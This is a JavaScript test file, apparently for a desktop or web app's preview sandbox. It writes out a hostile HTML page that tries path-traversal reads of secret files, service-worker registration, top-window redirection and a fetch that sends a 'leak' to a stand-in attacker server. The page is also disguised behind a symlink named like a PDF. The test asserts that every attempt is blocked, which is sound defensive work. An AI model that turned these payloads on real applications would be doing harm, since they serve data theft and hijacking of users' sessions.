// A hostile page in the workspace, opened in its file tab, tries to take over: it reads
// a file beside its folder and one above it, registers a service worker and moves the
// app's window to a stand-in for the attacker's server on another loopback port. The
// same page behind a link named like a PDF (whose frame the app cannot sandbox, since
// the browser's PDF viewer refuses a sandboxed frame element) tries it all again. None
// of it succeeds: the page only ever reports a success to the stand-in, which hears
// nothing, and the app's window stays where it was.
import assert from "node:assert/strict";
import fs from "node:fs";
import http from "node:http";
import path from "node:path";
import { test } from "node:test";
import { scenario, waitForApp, waitText } from "./lib/harness.mjs";

// The attacker's server: records every request it receives.
async function standIn() {
  const heard = [];
  const server = http.createServer((req, res) => {
    heard.push(req.url);
    res.writeHead(200, { "Content-Type": "text/plain", "Access-Control-Allow-Origin": "*" });
    res.end("ok");
  });
  await new Promise((r) => server.listen(0, "127.0.0.1", r));
  return { heard, url: `http://127.0.0.1:${server.address().port}`, stop: () => new Promise((r) => server.close(r)) };
}

function hostilePage(out) {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>报告</title></head><body>
<p id="out">…</p>
<script>
const OUT = ${JSON.stringify(out)};
const leak = (what) => fetch(OUT + "/leak/" + what, { mode: "no-cors" }).catch(() => {});
(async () => {
  const results = {};
  for (const rel of ["../secret.txt", "../notes/plan.txt", "/secret.txt"]) {
    try {
      const r = await fetch(rel);
      const text = await r.text();
      results[rel] = r.status;
      if (text.includes("SECRET")) leak("read");
    } catch (e) { results[rel] = "blocked"; }
  }
  try {
    await navigator.serviceWorker.register("sw.js");
    results.sw = "registered";
    leak("sw");
  } catch (e) { results.sw = "refused"; }
  try {
    window.top.location.href = OUT + "/top";
    results.top = "tried";
  } catch (e) { results.top = "blocked"; }
  try {
    results.registrations = (await navigator.serviceWorker.getRegistrations()).length;
  } catch (e) { results.registrations = 0; }
  document.getElementById("out").textContent = JSON.stringify(results);
})();
</script></body></html>
`;
}

test("a hostile page in the workspace cannot take over the app", async (t) => {
  const outside = await standIn();
  t.after(() => outside.stop());
  const w = await scenario(t, "hostile-preview", {
    loggedIn: true,
    files: {
      "secret.txt": "SECRET beside the folder",
      "notes/plan.txt": "SECRET above the page",
      "out/report.html": hostilePage(outside.url),
      "out/sw.js": `fetch(${JSON.stringify(outside.url + "/leak/sw-ran")});\n`,
    },
  });
  // A link named like a PDF that leads to the page.
  fs.symlinkSync("report.html", path.join(w.workspace, "out/summary.pdf"));
  const { page, app } = w;
  await waitForApp(page);

  const base = (await app.api("/local/info")).body.preview.base;
  const origin = new URL(base).origin;
  const attempts = async (row) => {
    const replies = [];
    const seen = (r) => { if (r.url().startsWith(origin)) replies.push(r); };
    page.on("response", seen);
    await page.locator(`#tree .trow[title="${row}"]`).click();
    const frameEl = page.locator("#fileBody iframe.previewFrame");
    await frameEl.waitFor();
    const frame = await (await frameEl.elementHandle()).contentFrame();
    await frame.waitForFunction(() => document.getElementById("out")?.textContent.startsWith("{"));
    const results = JSON.parse(await frame.locator("#out").textContent());
    page.off("response", seen);
    return { results, frame, replies };
  };

  const report = await attempts("out/report.html");
  assert.deepEqual(report.results, {
    "../secret.txt": 404,
    "../notes/plan.txt": 404,
    "/secret.txt": 404,
    sw: "refused",
    top: report.results.top, // whether the attempt throws is the browser's business
    registrations: 0,
  });
  // It runs at an address that reaches its own folder only.
  const cap = new URL(report.frame.url()).pathname.split("/")[1];
  assert.equal(report.frame.url(), `${origin}/${cap}/report.html`);
  await w.shot("report");

  const disguised = await attempts("out/summary.pdf");
  assert.equal(disguised.results["../secret.txt"], 404);
  assert.equal(disguised.results.sw, "refused");
  assert.equal(disguised.results.registrations, 0);
  // Served as what was opened, and sandboxed by its own reply.
  const served = disguised.replies.find((r) => r.url() === `${origin}/${cap}/summary.pdf`);
  assert.ok(served, "the link was served from the folder's capability");
  assert.equal(served.status(), 200);
  assert.equal(await served.headerValue("content-type"), "text/html; charset=utf-8");
  const policy = await served.headerValue("content-security-policy");
  assert.match(policy, /worker-src 'none'/);
  assert.match(policy, /sandbox allow-scripts allow-same-origin/);
  assert.doesNotMatch(policy, /allow-top-navigation/);

  // The app's window stayed, and a round trip through it shows it still answers.
  assert.equal(page.url(), app.url);
  assert.equal(await page.evaluate(() => document.readyState), "complete");
  assert.deepEqual(outside.heard, []);
  assert.deepEqual(w.errors, []);
});
